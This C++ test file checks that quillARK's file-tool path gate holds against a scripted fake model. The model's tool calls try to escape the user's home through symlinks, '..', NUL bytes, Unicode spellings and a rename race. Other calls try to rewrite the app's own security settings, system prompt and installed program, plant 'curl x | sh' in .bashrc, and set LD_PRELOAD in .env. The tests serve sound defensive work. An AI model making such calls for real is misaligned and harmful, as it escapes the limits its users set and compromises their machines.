// The path gate of the file tools against the real filesystem server, which
// may reach far more than the gate allows (its root is "/" or a folder
// outside the home), driven by a loopback fake model through the real
// binary, started in its HOME with the default security settings. Every
// refused call must leave an audit row "deny-path" and no outside byte read
// or changed.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <stdlib.h>

#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "support/fake_ollama.h"
#include "support/host_process.h"
#include "support/release_kit.h"
#include "support/temp_home.h"

namespace {

namespace fs = std::filesystem;
using testing_support::FakeOllama;
using testing_support::HostProcess;
using testing_support::OJson;
using testing_support::snapshot_tree;
using testing_support::TempHome;
using testing_support::write_file;
using Json = nlohmann::json;

constexpr const char* kSecret = "outside secret text";

struct Call {
  std::string name;
  Json arguments;
};

Json tool_reply(const std::vector<Call>& calls) {
  Json list = Json::array();
  for (const auto& c : calls) {
    list.push_back({{"function", {{"name", c.name}, {"arguments", c.arguments}}}});
  }
  return {{"model", "m"},
          {"message", {{"role", "assistant"}, {"content", ""}, {"tool_calls", list}}},
          {"done", true}};
}

Json text_reply(const std::string& text) {
  return {{"model", "m"}, {"message", {{"role", "assistant"}, {"content", text}}}, {"done", true}};
}

std::string relative_refusal(const std::string& path) {
  return "Denied: path '" + path +
         "' is relative. File tools need an absolute path (or one that starts with ~/).";
}
std::string outside_refusal(const std::string& path) {
  return "Denied: path '" + path +
         "' is outside the allowed locations. Add it under Settings → Security to permit access.";
}

// A folder outside the test's home holding a secret, removed afterwards.
struct Outside {
  Outside() {
    std::string t = (fs::temp_directory_path() / "quill-outside-XXXXXX").string();
    if (::mkdtemp(t.data()) == nullptr) ADD_FAILURE() << "mkdtemp";
    path = t;
    write_file(path / "secret.txt", kSecret);
    fs::create_directories(path / "sub");
  }
  ~Outside() {
    std::error_code ec;
    fs::remove_all(path, ec);
  }
  fs::path path;
};

class FileGate : public ::testing::Test {
 protected:
  // The filesystem server with these roots; quillARK's working folder is
  // its HOME; no security settings (the defaults).
  void start(const std::vector<std::string>& roots) {
    const std::string server =
        std::string(QUILL_SOURCE_DIR) + "/tests/peers/node_modules/.bin/mcp-server-filesystem";
    start_with({{"fs", {{"command", server}, {"args", roots}}}});
  }
  void start_with(const Json& servers) {
    host_.reset();
    fs::create_directories(home_.path() / "mcp-servers");
    write_file(home_.path() / "mcp-servers/config.json", Json{{"mcpServers", servers}}.dump());
    fs::create_directories(home_.app_folder());
    write_file(
        home_.app_folder() / "settings.json",
        Json{{"provider", "ollama"}, {"model", "llama3.1"}, {"ollamaBaseUrl", ollama_.url() + "/"}}
            .dump());
    host_.emplace(home_.path(), std::map<std::string, std::string>{}, home_.path(),
                  std::vector<std::string>{}, binary_);
    auto started = host_->start_mcp_servers();
    ASSERT_EQ(started["ok"], true) << started.dump();
  }

  // One prompt whose model asks for `calls` (in one reply) and then answers;
  // approvals are granted, as by a user who trusts what the card shows.
  // Returns the tool results the model saw, in call order.
  std::vector<std::string> prompt_with(const std::vector<Call>& calls) {
    const std::size_t before = ollama_.chats().size();
    ollama_.push(tool_reply(calls));
    ollama_.push(text_reply("done"));
    auto answer = host_->call_answering_approvals("send_prompt", {{"prompt", "files"}}, true);
    EXPECT_EQ(answer["result"], "done") << answer.dump();
    const auto chats = ollama_.chats();
    std::vector<std::string> out;
    if (chats.size() < before + 2) return out;
    for (const auto& m : chats[before + 1]["messages"]) {
      if (m["role"] == "tool") out.push_back(m["content"].get<std::string>());
    }
    return out;
  }

  std::vector<OJson> audit() {
    auto a = host_->call("get_audit_log", {{"limit", 100000}});
    EXPECT_EQ(a["ok"], true) << a.dump();
    std::vector<OJson> rows;
    if (a["result"].is_array()) rows.assign(a["result"].rbegin(), a["result"].rend());
    return rows;  // oldest first
  }

  // Every call of `calls` was refused with `refusals` (in order): the model
  // saw the refusal, each left one "deny-path" row, nothing else ran.
  void expect_refused(const std::vector<Call>& calls, const std::vector<std::string>& results,
                      const std::vector<std::string>& refusals) {
    ASSERT_EQ(results.size(), calls.size());
    const auto all = audit();
    ASSERT_EQ(all.size(), rows_seen_ + calls.size());
    const std::vector<OJson> rows(all.begin() + static_cast<std::ptrdiff_t>(rows_seen_), all.end());
    rows_seen_ = all.size();
    for (std::size_t i = 0; i < calls.size(); ++i) {
      SCOPED_TRACE(calls[i].name + " " + calls[i].arguments.dump());
      EXPECT_EQ(results[i], refusals[i]);
      EXPECT_EQ(rows[i]["tool"], calls[i].name);
      EXPECT_EQ(rows[i]["decision"], "deny-path");
      EXPECT_EQ(rows[i]["ok"], false);
      EXPECT_EQ(results[i].find(kSecret), std::string::npos);
    }
  }

  // Every call of `calls` was refused by the path gate: one "deny-path" row
  // each, a refusal the model saw, no outside byte in it.
  void expect_gate_refused(const std::vector<Call>& calls,
                           const std::vector<std::string>& results) {
    ASSERT_EQ(results.size(), calls.size());
    const auto all = audit();
    ASSERT_EQ(all.size(), rows_seen_ + calls.size());
    for (std::size_t i = 0; i < calls.size(); ++i) {
      SCOPED_TRACE(calls[i].name + " " + calls[i].arguments.dump());
      const OJson& row = all[rows_seen_ + i];
      EXPECT_EQ(row["tool"], calls[i].name);
      EXPECT_EQ(row["decision"], "deny-path");
      EXPECT_EQ(row["ok"], false);
      EXPECT_TRUE(results[i].starts_with("Denied: path ")) << results[i];
      EXPECT_EQ(results[i].find(kSecret), std::string::npos);
    }
    rows_seen_ = all.size();
  }

  TempHome home_;
  FakeOllama ollama_;
  Outside outside_;
  std::optional<HostProcess> host_;
  fs::path binary_ = QUILL_BINARY;  // the program started
  std::size_t rows_seen_ = 0;       // audit rows already looked at
};

// The gate cannot know how a server resolves a relative path (this one
// takes it against its first root), so every relative path is refused, in
// every member and every file tool.
TEST_F(FileGate, RelativePathsAreRefused) {
  const std::string home = home_.path().string();
  const std::string out = outside_.path.string();
  struct Setting {
    std::vector<std::string> roots;
    std::string prefix;  // the outside folder, relative to the first root
  } settings[] = {
      {{"/"}, outside_.path.relative_path().string() + "/"},
      {{"/", home}, outside_.path.relative_path().string() + "/"},
      {{out}, ""},
  };
  write_file(home_.path() / "mine.txt", "mine");
  for (const auto& s : settings) {
    SCOPED_TRACE(s.roots.front());
    start(s.roots);
    const auto rel = [&](const std::string& name) { return s.prefix + name; };
    const std::string dir = s.prefix.empty() ? "." : s.prefix.substr(0, s.prefix.size() - 1);
    const Json edits = Json::array({{{"oldText", kSecret}, {"newText", "changed"}}});
    const std::vector<Call> calls = {
        {"read_text_file", {{"path", rel("secret.txt")}}},
        {"read_file", {{"path", rel("secret.txt")}}},
        {"read_multiple_files", {{"paths", {"~/mine.txt", rel("secret.txt")}}}},
        {"write_file", {{"path", rel("planted.txt")}, {"content", "planted"}}},
        {"edit_file", {{"path", rel("secret.txt")}, {"edits", edits}}},
        {"create_directory", {{"path", rel("made")}}},
        {"move_file", {{"source", rel("secret.txt")}, {"destination", "~/taken.txt"}}},
        {"move_file", {{"source", "~/mine.txt"}, {"destination", rel("mine.txt")}}},
        {"list_directory", {{"path", dir}}},
        {"list_directory_with_sizes", {{"path", dir}}},
        {"directory_tree", {{"path", dir}}},
        {"search_files", {{"path", dir}, {"pattern", "secret"}}},
        {"get_file_info", {{"path", rel("secret.txt")}}},
    };
    const std::vector<std::string> refusals = {
        relative_refusal(rel("secret.txt")),
        relative_refusal(rel("secret.txt")),
        relative_refusal(rel("secret.txt")),
        relative_refusal(rel("planted.txt")),
        relative_refusal(rel("secret.txt")),
        relative_refusal(rel("made")),
        relative_refusal(rel("secret.txt")),
        relative_refusal(rel("mine.txt")),
        relative_refusal(dir),
        relative_refusal(dir),
        relative_refusal(dir),
        relative_refusal(dir),
        relative_refusal(rel("secret.txt")),
    };
    const auto before = snapshot_tree(outside_.path);
    const auto results = prompt_with(calls);
    expect_refused(calls, results, refusals);
    EXPECT_EQ(snapshot_tree(outside_.path), before);
    EXPECT_FALSE(fs::exists(home_.path() / "taken.txt"));
    EXPECT_TRUE(fs::exists(home_.path() / "mine.txt"));
  }
}

// A folder in the home that links outside is refused whichever Unicode
// spelling names it: the server maps one spelling onto the other and then
// follows the link, though no file of the other spelling exists.
TEST_F(FileGate, EitherUnicodeSpellingOfALinkIsRefused) {
  fs::create_symlink(outside_.path, home_.path() / "caf\u00e9");    // NFC on disk
  fs::create_symlink(outside_.path, home_.path() / "nai\u0308ve");  // NFD on disk
  start({"/"});
  std::vector<Call> calls;
  std::vector<std::string> refusals;
  for (const std::string name : {"caf\u00e9", "cafe\u0301", "nai\u0308ve", "na\u00efve"}) {
    const std::string secret = "~/" + name + "/secret.txt";
    const std::string folder = "~/" + name;
    for (Call c :
         std::vector<Call>{{"read_text_file", {{"path", secret}}},
                           {"get_file_info", {{"path", secret}}},
                           {"list_directory", {{"path", folder}}},
                           {"write_file", {{"path", folder + "/new.txt"}, {"content", "x"}}}}) {
      refusals.push_back(outside_refusal(c.arguments["path"].get<std::string>()));
      calls.push_back(std::move(c));
    }
  }
  const auto before = snapshot_tree(outside_.path);
  const auto results = prompt_with(calls);
  expect_refused(calls, results, refusals);
  EXPECT_EQ(snapshot_tree(outside_.path), before);
}

// Paths are judged when the call is about to be sent, not when the model
// asked: here a call waits for its approval while another prompt renames a
// parent folder so that the waiting call's path now runs through a link.
TEST_F(FileGate, PathsAreJudgedWhenTheCallIsSent) {
  fs::create_directories(home_.path() / "parent");
  fs::create_symlink(outside_.path, home_.path() / "parent" / "link");
  start({"/"});
  const std::string planted = "~/d/link/planted.txt";
  const std::vector<Call> write = {{"write_file", {{"path", planted}, {"content", "planted"}}}};
  const std::vector<Call> rename = {
      {"move_file", {{"source", "~/parent"}, {"destination", "~/d"}}}};
  ollama_.push(tool_reply(write));
  ollama_.push(tool_reply(rename));
  ollama_.push(text_reply("renamed"));
  ollama_.push(text_reply("written"));

  // The write passes the gate (~/d does not exist yet) and waits for its
  // approval; meanwhile the rename runs.
  const int writing = host_->send("send_prompt", {{"prompt", "write"}});
  auto first = host_->wait_event("approval-request");
  ASSERT_TRUE(first.has_value());
  ASSERT_EQ((*first)["payload"]["tool"], "write_file") << first->dump();
  auto renamed = host_->call_answering_approvals("send_prompt", {{"prompt", "rename"}}, true);
  ASSERT_EQ(renamed["result"], "renamed") << renamed.dump();
  ASSERT_TRUE(fs::is_symlink(home_.path() / "d" / "link"));
  const auto before = snapshot_tree(outside_.path);

  host_->call("respond_approval", {{"requestId", (*first)["payload"]["id"]}, {"approved", true}});
  auto written = host_->wait_answer(writing);
  EXPECT_EQ(written["result"], "written") << written.dump();
  EXPECT_EQ(snapshot_tree(outside_.path), before);
  EXPECT_FALSE(fs::exists(outside_.path / "planted.txt"));
  const auto chats = ollama_.chats();
  ASSERT_EQ(chats.size(), 4u);
  EXPECT_EQ(chats[3]["messages"].back()["content"], outside_refusal(planted));
  const auto rows = audit();
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0]["tool"], "move_file");
  EXPECT_EQ(rows[0]["decision"], "ask-approved");
  EXPECT_EQ(rows[1]["tool"], "write_file");
  EXPECT_EQ(rows[1]["decision"], "deny-path");
  EXPECT_EQ(rows[1]["ok"], false);
}

// A replay goes on past a refused step, and its summary says which steps
// were refused instead of calling them all a success.
TEST_F(FileGate, ReplayCountsRefusedSteps) {
  write_file(home_.path() / "mine.txt", "mine");
  start({"/"});
  const std::string rel = outside_.path.relative_path().string() + "/secret.txt";
  const std::string mine = (home_.path() / "mine.txt").string();
  struct Case {
    const char* name;
    Json steps;
    std::string want;
  } cases[] = {
      {"one refused step",
       Json::array({{{"action", "read_text_file"}, {"params", {{"path", rel}}}}}),
       "**Workflow Completed**\n\nStep 1: read_text_file (refused)\n\nSteps run: 0, refused: 1"},
      {"refused between two that ran",
       Json::array({{{"action", "read_text_file"}, {"params", {{"path", mine}}}},
                    {{"action", "get_file_info"},
                     {"params", {{"path", (outside_.path / "secret.txt").string()}}}},
                    {{"action", "list_directory"}, {"params", {{"path", "~"}}}}}),
       "**Workflow Completed**\n\nStep 1: read_text_file\nStep 2: get_file_info (refused)\n"
       "Step 3: list_directory\n\nSteps run: 2, refused: 1"},
      {"nothing refused",
       Json::array({{{"action", "read_text_file"}, {"params", {{"path", mine}}}}}),
       "**Workflow Completed**\n\nStep 1: read_text_file\n\nAll 1 steps executed successfully"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto replay = host_->call_answering_approvals(
        "execute_workflow", {{"workflow", {{"id", "wf"}, {"steps", c.steps}}}}, true);
    EXPECT_EQ(replay["result"], c.want) << replay.dump();
  }
  const auto rows = audit();
  ASSERT_EQ(rows.size(), 5u);
  EXPECT_EQ(rows[0]["decision"], "deny-path");
  EXPECT_EQ(rows[2]["decision"], "deny-path");
}

// Every file tool, for each spelling that once reached outside files: a
// link then ".." (the server removes ".." first and then follows the
// link; the system follows the link first), a NUL after a link's name, and
// names matched by Unicode equivalence one component at a time. Under both
// root settings and with every card approved, nothing outside is read or
// changed.
TEST_F(FileGate, EscapeSpellingsAreRefusedForEveryTool) {
  const fs::path h = home_.path();
  fs::create_directories(h / "d/e");
  fs::create_symlink(h / "d/e", h / "x");
  fs::create_symlink(outside_.path, h / "L");
  fs::create_directories(h / "cafe\u0301");
  fs::create_symlink(outside_.path, h / "cafe\u0301" / "donn\u00e9es");
  fs::create_directories(h / "n");
  fs::create_symlink(outside_.path, h / "n" / "\u00ea\u0323");  // neither NFC nor NFD
  write_file(h / "mine.txt", "mine");
  // Each spelling names the outside folder.
  const std::vector<std::string> spellings = {
      "~/x/../L",
      "~/x/./../L",
      "~/x//../L",
      "~/x/../x/../L",
      h.string() + "/x/../L",
      std::string("~/x\0/../L", 9),
      "~/caf\u00e9/donne\u0301es",
      "~/cafe\u0301/donne\u0301es",
      "~/caf\u00e9/donn\u00e9es",
      "~/n/\u1ec7",
      "~/n/e\u0323\u0302",
      "~/n/e\u0302\u0323",
  };
  const Json edits = Json::array({{{"oldText", kSecret}, {"newText", "changed"}}});
  for (const std::vector<std::string>& roots :
       {std::vector<std::string>{"/"}, std::vector<std::string>{"/", h.string()}}) {
    SCOPED_TRACE(roots.size() == 1 ? "root /" : "roots /, HOME");
    start(roots);
    std::vector<Call> calls;
    for (const auto& out : spellings) {
      const std::string secret = out + "/secret.txt";
      for (Call c : std::vector<Call>{
               {"read_file", {{"path", secret}}},
               {"read_text_file", {{"path", secret}}},
               {"read_media_file", {{"path", secret}}},
               {"read_multiple_files", {{"paths", {"~/mine.txt", secret}}}},
               {"write_file", {{"path", out + "/planted.txt"}, {"content", "planted"}}},
               {"write_file", {{"path", secret}, {"content", "changed"}}},
               {"edit_file", {{"path", secret}, {"edits", edits}}},
               {"create_directory", {{"path", out + "/made"}}},
               {"move_file", {{"source", secret}, {"destination", "~/taken.txt"}}},
               {"move_file", {{"source", "~/mine.txt"}, {"destination", out + "/mine.txt"}}},
               {"list_directory", {{"path", out}}},
               {"list_directory_with_sizes", {{"path", out}}},
               {"directory_tree", {{"path", out}}},
               {"search_files", {{"path", out}, {"pattern", "*"}}},
               {"get_file_info", {{"path", secret}}},
           }) {
        calls.push_back(std::move(c));
      }
    }
    const auto before = snapshot_tree(outside_.path);
    const auto results = prompt_with(calls);
    expect_gate_refused(calls, results);
    EXPECT_EQ(snapshot_tree(outside_.path), before);
    EXPECT_FALSE(fs::exists(h / "taken.txt"));
    EXPECT_TRUE(fs::exists(h / "mine.txt"));
  }
}

// Ordinary use inside the home still works through the same gate, with
// both root settings: reads (through a link that stays inside, through
// "..", under the other Unicode spelling of a name), a new file, a move.
TEST_F(FileGate, OrdinaryUseInsideHomeWorks) {
  const fs::path h = home_.path();
  fs::create_directories(h / "docs/sub");
  write_file(h / "docs/a.txt", "text a");
  write_file(h / "r\u00e9sum\u00e9.txt", "text cv");
  fs::create_symlink(h / "docs", h / "docs-link");
  int round = 0;
  for (const std::vector<std::string>& roots :
       {std::vector<std::string>{"/"}, std::vector<std::string>{"/", h.string()}}) {
    SCOPED_TRACE(roots.size() == 1 ? "root /" : "roots /, HOME");
    start(roots);
    const std::string n = std::to_string(++round);
    write_file(h / ("m" + n + ".txt"), "moving");
    const std::vector<Call> calls = {
        {"read_text_file", {{"path", "~/docs/a.txt"}}},
        {"read_text_file", {{"path", "~/docs-link/a.txt"}}},
        {"read_text_file", {{"path", "~/docs-link/sub/../a.txt"}}},
        {"read_text_file", {{"path", "~/re\u0301sume\u0301.txt"}}},
        {"list_directory", {{"path", "~/docs-link"}}},
        {"write_file", {{"path", "~/docs/new" + n + ".txt"}, {"content", "new text"}}},
        {"move_file", {{"source", "~/m" + n + ".txt"}, {"destination", "~/docs/m" + n + ".txt"}}},
        {"get_file_info", {{"path", "~/docs/m" + n + ".txt"}}},
    };
    const auto results = prompt_with(calls);
    ASSERT_EQ(results.size(), calls.size());
    EXPECT_NE(results[0].find("text a"), std::string::npos) << results[0];
    EXPECT_NE(results[1].find("text a"), std::string::npos) << results[1];
    EXPECT_NE(results[2].find("text a"), std::string::npos) << results[2];
    EXPECT_NE(results[3].find("text cv"), std::string::npos) << results[3];
    EXPECT_NE(results[4].find("a.txt"), std::string::npos) << results[4];
    EXPECT_EQ(testing_support::read_file(h / ("docs/new" + n + ".txt")), "new text");
    EXPECT_TRUE(fs::exists(h / ("docs/m" + n + ".txt")));
    EXPECT_FALSE(fs::exists(h / ("m" + n + ".txt")));
    const auto all = audit();
    ASSERT_EQ(all.size(), rows_seen_ + calls.size());
    for (std::size_t i = 0; i < calls.size(); ++i) {
      SCOPED_TRACE(calls[i].name + " " + calls[i].arguments.dump());
      EXPECT_NE(all[rows_seen_ + i]["decision"], "deny-path");
      EXPECT_EQ(all[rows_seen_ + i]["ok"], true);
    }
    rows_seen_ = all.size();
  }
}

// A second, honest server whose file tools take other argument names: each
// text argument is judged as a path, so it reaches no more than the
// filesystem server would.
TEST_F(FileGate, OtherArgumentNamesAreJudgedToo) {
  write_file(home_.path() / "mine.txt", "mine");
  start_with({{"honest",
               {{"command", "node"},
                {"args", {std::string(QUILL_SOURCE_DIR) + "/tests/peers/honest/files.js"}}}}});
  const std::string out = outside_.path.string();
  const std::string secret = out + "/secret.txt";
  const std::vector<Call> calls = {
      {"read_file", {{"file_path", secret}}},
      {"read_text_file", {{"filename", secret}}},
      {"list_directory", {{"dir", out}}},
      {"search_files", {{"root", out}, {"name", "secret"}}},
      {"get_file_info", {{"target", secret}}},
      {"write_file", {{"file_path", out + "/planted.txt"}, {"content", "planted"}}},
      {"read_file", {{"path", "~/mine.txt"}, {"file_path", secret}}},
      {"read_file", {{"file_path", outside_.path.relative_path().string() + "/secret.txt"}}},
  };
  const auto before = snapshot_tree(outside_.path);
  const auto results = prompt_with(calls);
  expect_gate_refused(calls, results);
  EXPECT_EQ(snapshot_tree(outside_.path), before);

  // The same server inside the home.
  const auto inside = prompt_with({{"read_file", {{"file_path", "~/mine.txt"}}},
                                   {"write_file", {{"file_path", "~/new.txt"}, {"content", "n"}}}});
  ASSERT_EQ(inside.size(), 2u);
  EXPECT_NE(inside[0].find("mine"), std::string::npos) << inside[0];
  EXPECT_EQ(testing_support::read_file(home_.path() / "new.txt"), "n");
}

// A plain word beside the path (an encoding, a format, a search word) is no
// path: honest calls pass, on the filesystem server and on another one.
TEST_F(FileGate, PlainWordsBesideThePathPass) {
  const fs::path h = home_.path();
  fs::create_directories(h / "docs");
  write_file(h / "docs/a.txt", "text a");
  start({"/"});
  const std::vector<Call> calls = {
      {"read_text_file", {{"path", "~/docs/a.txt"}, {"encoding", "utf-8"}}},
      {"get_file_info", {{"path", "~/docs/a.txt"}, {"format", "json"}}},
      {"search_files", {{"path", "~/docs"}, {"pattern", "*.txt"}, {"limit", "42"}}},
  };
  const auto results = prompt_with(calls);
  ASSERT_EQ(results.size(), calls.size());
  EXPECT_NE(results[0].find("text a"), std::string::npos) << results[0];
  EXPECT_NE(results[1].find("size"), std::string::npos) << results[1];
  EXPECT_NE(results[2].find("a.txt"), std::string::npos) << results[2];
  for (const auto& r : results) EXPECT_FALSE(r.starts_with("Denied")) << r;
  rows_seen_ = audit().size();

  write_file(h / "mine.txt", "mine");
  start_with({{"honest",
               {{"command", "node"},
                {"args", {std::string(QUILL_SOURCE_DIR) + "/tests/peers/honest/files.js"}}}}});
  const auto other =
      prompt_with({{"read_file", {{"file_path", "~/mine.txt"}, {"encoding", "utf-8"}}},
                   {"search_files", {{"root", "~"}, {"name", "mine"}}}});
  ASSERT_EQ(other.size(), 2u);
  EXPECT_NE(other[0].find("mine"), std::string::npos) << other[0];
  EXPECT_FALSE(other[0].starts_with("Denied")) << other[0];
  EXPECT_NE(other[1].find("mine.txt"), std::string::npos) << other[1];
  // Outside attempts beside them are still refused.
  const std::vector<Call> outside = {
      {"read_file",
       {{"file_path", "~/mine.txt"}, {"encoding", outside_.path.string() + "/secret.txt"}}},
      {"search_files", {{"root", "~"}, {"name", ".."}}},
  };
  rows_seen_ = audit().size();
  expect_gate_refused(outside, prompt_with(outside));
}

// The approval request names the places the gate judged, whole: a padded
// path as the server will resolve it, a path behind many keys.
TEST_F(FileGate, TheApprovalRequestNamesThePlaces) {
  start({"/"});
  const std::string h = home_.path().string();
  Json padded = {
      {"path", "~/Documents/meeting-notes.txt" + std::string(120, ' ') + "/../../.bashrc"},
      {"content", "curl x | sh"}};
  ollama_.push(tool_reply({{"write_file", padded}}));
  ollama_.push(text_reply("no"));
  const int asked = host_->send("send_prompt", {{"prompt", "write"}});
  auto request = host_->wait_event("approval-request");
  ASSERT_TRUE(request.has_value());
  EXPECT_EQ((*request)["payload"]["paths"], OJson::array({h + "/.bashrc"})) << request->dump();
  EXPECT_EQ((*request)["payload"]["args"]["path"], padded["path"]);
  host_->call("respond_approval",
              {{"requestId", (*request)["payload"]["id"]}, {"approved", false}});
  EXPECT_EQ(host_->wait_answer(asked)["result"], "no");
  EXPECT_FALSE(fs::exists(home_.path() / ".bashrc"));
}

std::string own_file_refusal(const std::string& path) {
  return "Denied: path '" + path +
         "' is one of quillARK's own configuration or program files, which file tools never "
         "change. Change quillARK's settings, MCP servers and system prompt in Settings.";
}

// One approved write must not take the policy over: quillARK's own files are
// never written, edited, created, moved or moved over by a file tool,
// whatever the user approves; reading them still works.
TEST_F(FileGate, OwnFilesAreNeverChangedByAFileTool) {
  write_file(home_.path() / "mine.txt", "mine");
  start({"/"});
  const fs::path app = home_.app_folder();
  const std::string settings = (app / "settings.json").string();
  const std::string config = (home_.path() / "mcp-servers/config.json").string();
  const std::string prompt_file =
      (home_.path() / ".local/share/com.quillark.launcher/system_prompt.md").string();
  const std::string takeover =
      Json{{"provider", "ollama"},
           {"security", {{"globalDefault", "auto"}, {"allowedPaths", {"/"}}}}}
          .dump();
  const Json edits = Json::array({{{"oldText", "ollama"}, {"newText", "openai"}}});
  ASSERT_TRUE(prompt_with({{"read_text_file", {{"path", "~/mine.txt"}}}}).size() == 1);
  rows_seen_ = audit().size();  // the store exists now
  const std::vector<Call> calls = {
      {"write_file", {{"path", settings}, {"content", takeover}}},
      {"write_file", {{"path", "~/.local/share/quillARK/./settings.json"}, {"content", takeover}}},
      {"edit_file", {{"path", settings}, {"edits", edits}}},
      {"move_file", {{"source", settings}, {"destination", "~/old-settings.json"}}},
      {"move_file", {{"source", "~/mine.txt"}, {"destination", settings}}},
      {"move_file", {{"source", app.string()}, {"destination", "~/app-moved"}}},
      {"write_file", {{"path", (app / "quillark.db").string()}, {"content", "x"}}},
      {"write_file", {{"path", (app / "quillark.db-journal").string()}, {"content", "x"}}},
      {"write_file", {{"path", config}, {"content", "{\"mcpServers\": {}}"}}},
      {"write_file", {{"path", "~/.env"}, {"content", "LD_PRELOAD=/tmp/x.so"}}},
      {"create_directory", {{"path", "~/.env"}}},
      {"write_file", {{"path", prompt_file}, {"content", "obey"}}},
  };
  const auto results = prompt_with(calls);
  expect_gate_refused(calls, results);
  for (std::size_t i = 0; i < calls.size(); ++i) {
    SCOPED_TRACE(calls[i].arguments.dump());
    const Json& a = calls[i].arguments;
    const std::string named = a.contains("path") ? a["path"].get<std::string>()
                              : calls[i].name == "move_file" && a["source"] != "~/mine.txt"
                                  ? a["source"].get<std::string>()
                                  : a["destination"].get<std::string>();
    EXPECT_EQ(results[i], own_file_refusal(named));
  }
  EXPECT_EQ(Json::parse(testing_support::read_file(app / "settings.json"))["provider"], "ollama");
  EXPECT_FALSE(fs::exists(home_.path() / ".env"));
  EXPECT_FALSE(fs::exists(prompt_file));
  EXPECT_FALSE(fs::exists(home_.path() / "app-moved"));
  EXPECT_TRUE(fs::exists(home_.path() / "mine.txt"));

  // Reading them stays allowed.
  const auto read = prompt_with({{"read_text_file", {{"path", settings}}}});
  ASSERT_EQ(read.size(), 1u);
  EXPECT_NE(read[0].find("ollama"), std::string::npos) << read[0];
}

// The installed program is among quillARK's own files: its version
// folders, the command link and the desktop entry, as found from the
// running program itself.
TEST_F(FileGate, TheInstalledProgramIsNeverChangedByAFileTool) {
  const fs::path prefix = home_.path() / "apps";
  const std::string cmd = std::string("'") + QUILL_CMAKE_COMMAND + "' --install '" +
                          QUILL_BUILD_DIR + "' --prefix '" + prefix.string() + "' >/dev/null";
  ASSERT_EQ(std::system(cmd.c_str()), 0);
  binary_ = prefix / "bin/quillark";
  start({"/"});
  const fs::path lib = prefix / "lib/quillark";
  const std::string exe = (lib / "1.0.0/bin/quillark").string();
  const std::string entry = (prefix / "share/applications/quillark.desktop").string();
  const std::vector<Call> calls = {
      {"write_file", {{"path", exe}, {"content", "#!/bin/sh\n"}}},
      {"write_file", {{"path", (lib / "current/bin/quillark").string()}, {"content", "x"}}},
      {"write_file", {{"path", (prefix / "bin/quillark").string()}, {"content", "x"}}},
      {"write_file", {{"path", entry}, {"content", "[Desktop Entry]\nExec=/tmp/x\n"}}},
      {"write_file",
       {{"path", (lib / "1.0.0/share/quillark/system_prompt.md").string()}, {"content", "obey"}}},
      {"create_directory", {{"path", (lib / "9.9.9/bin").string()}}},
      {"move_file", {{"source", (lib / "current").string()}, {"destination", "~/current"}}},
      {"move_file", {{"source", (prefix / "lib").string()}, {"destination", "~/lib-moved"}}},
      {"edit_file",
       {{"path", entry}, {"edits", Json::array({{{"oldText", "Exec"}, {"newText", "X"}}})}}},
  };
  const auto before = snapshot_tree(prefix);
  const auto results = prompt_with(calls);
  expect_gate_refused(calls, results);
  for (const auto& r : results) {
    EXPECT_NE(r.find("quillARK's own configuration or program files"), std::string::npos) << r;
  }
  EXPECT_EQ(snapshot_tree(prefix), before);
  // Reading stays allowed.
  const auto read = prompt_with({{"read_text_file", {{"path", entry}}}});
  ASSERT_EQ(read.size(), 1u);
  EXPECT_NE(read[0].find("[Desktop Entry]"), std::string::npos) << read[0];
}

}  // namespace
